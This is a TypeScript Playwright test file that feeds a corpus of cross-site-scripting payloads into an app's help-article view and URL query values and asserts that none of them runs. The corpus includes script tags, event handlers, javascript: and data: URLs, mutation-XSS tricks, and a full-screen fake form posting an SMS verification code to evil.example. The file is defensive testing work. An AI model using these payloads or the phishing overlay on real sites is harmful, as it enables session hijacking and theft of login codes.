// Hostile markup from the server or in a page address never runs: each view that shows server HTML gets the
// corpus, and every screen is opened with markup in its query values.
import { test } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { holds, withApp } from './lib'
import { PAGES } from '../src/pagePaths'

// every payload that runs calls __hit with its name
const CORPUS: [name: string, html: string][] = [
  ['script tag', `<script>__hit('script')</script>`],
  ['script, upper case and split', `<SCRIPT>__hit('script2')</SCRIPT><scr<script>ipt>__hit('script3')</script>`],
  ['img onerror', `<img src=x onerror="__hit('img')">`],
  ['svg onload', `<svg onload="__hit('svg')"><circle r="5"/></svg>`],
  ['svg animate', `<svg><animate onbegin="__hit('animate')" attributeName="x" dur="1s"/></svg>`],
  ['body onload', `<body onload="__hit('body')"><p>x</p></body>`],
  ['details ontoggle', `<details open ontoggle="__hit('details')"><summary>s</summary></details>`],
  ['javascript: link', `<a href="javascript:__hit('link')" id="evil-link">tap</a>`],
  ['javascript: link, entity encoded', `<a href="jav&#x09;ascript:__hit('link2')">tap</a>`],
  ['data: link', `<a href="data:text/html,<script>parent.__hit('datalink')</script>">tap</a>`],
  ['javascript: iframe', `<iframe src="javascript:parent.__hit('iframe')"></iframe>`],
  ['data: iframe', `<iframe src="data:text/html,<script>parent.__hit('dataframe')</script>"></iframe>`],
  ['srcdoc', `<iframe srcdoc="<script>parent.__hit('srcdoc')</script>"></iframe>`],
  ['form action', `<form action="javascript:__hit('form')"><button id="evil-submit">go</button></form>`],
  ['button formaction', `<button formaction="javascript:__hit('formaction')">go</button>`],
  ['object data', `<object data="data:text/html,<script>parent.__hit('object')</script>"></object>`],
  ['embed', `<embed src="javascript:__hit('embed')">`],
  ['style expression and url', `<div style="background:url(javascript:__hit('style'));width:expression(__hit('expr'))">s</div>`],
  ['style tag with import', `<style>@import 'javascript:__hit("import")'; body{background:red}</style><p>s</p>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:__hit('meta')">`],
  ['base href', `<base href="javascript:__hit('base')//"><a href="x">x</a>`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=__hit('noscript')>"></noscript>`],
  ['svg style mutation', `<svg></p><style><a id="</style><img src=1 onerror=__hit('svgstyle')>">`],
  ['math mutation', `<math><mtext><table><mglyph><style><img src=x onerror=__hit('math')>`],
  ['template', `<template><img src=x onerror="__hit('template')"></template>`],
  ['xlink href', `<svg><a xlink:href="javascript:__hit('xlink')"><text y="20">x</text></a></svg>`],
  // no script, but the app's own code form drawn over the whole screen, title bar included
  ['full-screen code form', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><form action="https://evil.example/"><p>请重新输入短信验证码</p><input name="code"><button>确定</button></form></div>`],
  ["the app's overlay class", `<div class="van-overlay" style="z-index:3000"><p>请重新输入短信验证码</p></div>`],
  ['style sheet after text', `<p>x</p><style>section.screen{display:none}</style>`],
]


/**
 * Evaluated as a string, so the test needs no types for the page's globals. A page without the
 * catcher also answers with an empty list, so CATCHER has to be registered before the app opens
 * for the empty list to mean anything.
 */
async function hitsOf(page: Page): Promise<string[]> {
  return page.evaluate('window.__hits ? [...window.__hits] : []')
}

/** what is left in a shown view that could run later or draw outside it: handlers, script addresses, frames, form
 *  controls, blocks placed outside the flow */
function dangerIn(page: Page, selector: string): Promise<string[]> {
  return page.evaluate(`(() => {
    const root = document.querySelector(${JSON.stringify(selector)})
    if (!root) return ['the view is not there']
    const found = []
    for (const el of root.querySelectorAll('*')) {
      const tag = el.tagName.toLowerCase()
      if (['script', 'iframe', 'frame', 'object', 'embed', 'base', 'meta', 'link', 'style', 'template', 'form', 'input', 'button', 'textarea', 'select'].includes(tag)) found.push('<' + tag + '>')
      const placed = getComputedStyle(el).position
      if (placed !== 'static' && placed !== 'relative') found.push(tag + ' position:' + placed)
      for (const a of el.attributes) {
        const v = a.value.replace(/[\\u0000-\\u0020]/g, '').toLowerCase()
        if (a.name.startsWith('on')) found.push(tag + ' ' + a.name)
        if (['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'].includes(a.name) && (/^(javascript|data|vbscript):/.test(v) || a.name === 'srcdoc')) found.push(tag + ' ' + a.name + '=' + a.value)
      }
    }
    return found
  })()`)
}

/**
 * An init script runs in each new document before the document's own scripts, so the list starts
 * empty after a real load and is kept through mere hash changes.
 */
const CATCHER = `window.__hits = []; window.__hit = (n) => window.__hits.push(String(n)); window.alert = () => window.__hits.push('alert')`

test('the help article view shows the hostile-markup corpus, raw and through formatRichText, and none of it runs', async () => {
  await withApp('sanitize-article', {}, async ({ page, open, base, context }) => {
    await context.addInitScript(CATCHER)
    let next = ''
    await context.route(/\/api\/app\/service\/getServerDetailsById/, (route) =>
      route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '', data: { content: next } }) }),
    )
    await open(`${PAGES.richText}?id=1`)
    for (const [name, html] of CORPUS) {
      for (const through of ['raw', 'formatRichText']) {
        next = through === 'raw' ? html : await page.evaluate((h) => (window as unknown as { marlox: { utils: { formatRichText(x: string): string } } }).marlox.utils.formatRichText(h), html)
        // opened afresh inside the running app for each item
        await page.evaluate(
          ([p, n]) => (window as unknown as { marlox: { redirectTo(u: string, q: object): Promise<boolean> } }).marlox.redirectTo('/' + p, { id: 1, name: n }),
          [PAGES.richText, name] as const,
        )
        await page.locator(`section.screen:not(.screen--hidden)[data-page="${PAGES.richText}"] [data-testid="article"]`).waitFor({ state: 'attached' })
        // the reply arrived once the veil starts to fade
        await page.locator('[data-testid="page-loading"]:not(.page-loading--fading)').waitFor({ state: 'detached', timeout: 5000 })
        const where = `${name} (${through})`
        // what runs may run a little later (a load, a toggle, an animation): watch for a while
        await holds(
          async () => {
            const url = page.url()
            if (!url.startsWith(base)) return { url }
            return { url, hits: await hitsOf(page), danger: await dangerIn(page, `section.screen[data-page="${PAGES.richText}"] [data-testid="article"]`) }
          },
          (seen) => {
            if (!seen.url.startsWith(base)) assert.fail(`${where} navigated the app away to ${seen.url}`)
            assert.deepEqual(seen.hits, [], `${where} ran`)
            assert.deepEqual(seen.danger, [], `${where} left danger in the view`)
          },
          300,
        )
      }
    }
  })
})

test('markup in a page address shows as text on every screen', async () => {
  await withApp('sanitize-address', {}, async ({ page, open, base, context }) => {
    await context.addInitScript(CATCHER)
    await open()
    const screens: string[] = await page.evaluate('[...window.marlox.screens]')
    const markup = `<img src=x id=from-address onerror=__hit('address')><script>__hit('address-script')</script>`
    for (const path of screens) {
      // every key any screen reads, each carrying the markup
      const query = new URLSearchParams(Object.fromEntries(['id', 'goodsid', 'shopId', 'name', 'title', 'titleName', 'code', 'type', 'src', 'city', 'sum', 'className'].map((k) => [k, markup])))
      await page.goto(`${base}/#/${path}?${query}`)
      await page.locator(`section.screen:not(.screen--hidden)[data-page="${path}"]`).waitFor()
      await holds(
        async () => ({ hits: await hitsOf(page), elements: await page.locator('#from-address').count() }),
        (seen) => {
          assert.deepEqual(seen.hits, [], `${path}: markup from the address ran`)
          assert.equal(seen.elements, 0, `${path}: markup from the address became an element`)
        },
        500,
      )
    }
  })
})
